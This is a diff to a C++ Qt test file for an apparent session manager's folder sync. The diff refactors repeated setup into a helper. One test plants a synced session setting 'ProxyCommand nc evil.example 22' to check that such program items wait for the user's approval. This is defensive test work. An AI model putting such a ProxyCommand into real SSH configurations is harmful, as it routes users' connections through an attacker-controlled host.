@@ -78,6 +78,9 @@ private Q_SLOTS:
 private:
     std::unique_ptr<QTemporaryDir> temp;
     QString folder() const { return temp->filePath("sync"); }
+    // Profile "b" (another computer) shares `record` through the folder; the window of
+    // profile "a" takes it in.
+    void shareSession(Config &other, MainWindow &window, const QJsonObject &record);
 };
 
 void SyncCommandTest::init()
@@ -196,18 +199,23 @@ void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
     QCOMPARE(window.config.root.value("sessions").toArray().size(), 2);
 }
 
+void SyncCommandTest::shareSession(Config &other, MainWindow &window, const QJsonObject &record)
+{
+    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{record}}}));
+    QVERIFY(other.load());
+    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
+    window.config.setGlobal("syncFolder", folder());
+    window.syncNow(true);
+    QVERIFY(hasSession(window.config.root, record.value("id").toString()));
+}
+
 void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
 {
     // The second profile is another computer writing into the shared folder.
-    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{session("s-1", "router")}}}));
     Config other(temp->filePath("b"));
-    QVERIFY(other.load());
-    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
-
     MainWindow window(temp->filePath("a"), false);
-    window.config.setGlobal("syncFolder", folder());
-    window.syncNow(true);
-    QVERIFY(hasSession(window.config.root, "s-1"));
+    shareSession(other, window, session("s-1", "router"));
+    QVERIFY(!QTest::currentTestFailed());
 
     QVERIFY(rewriteProfileSections(
         other, QJsonObject{{"sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")}},
@@ -281,14 +289,10 @@ void SyncCommandTest::whatASyncedSettingDoesIsAskedAndNoKeepsTheSettings()
     QFETCH(QString, asked);
     QJsonObject shared = session("s-1", "router");
     shared.insert("kermitAutoStart", false);
-    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{shared}}}));
     Config other(temp->filePath("b"));
-    QVERIFY(other.load());
-    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
     MainWindow window(temp->filePath("a"), false);
-    window.config.setGlobal("syncFolder", folder());
-    window.syncNow(true);
-    QVERIFY(hasSession(window.config.root, "s-1"));
+    shareSession(other, window, shared);
+    QVERIFY(!QTest::currentTestFailed());
     const QJsonObject before = window.config.session("s-1");
 
     QJsonObject changed = shared;
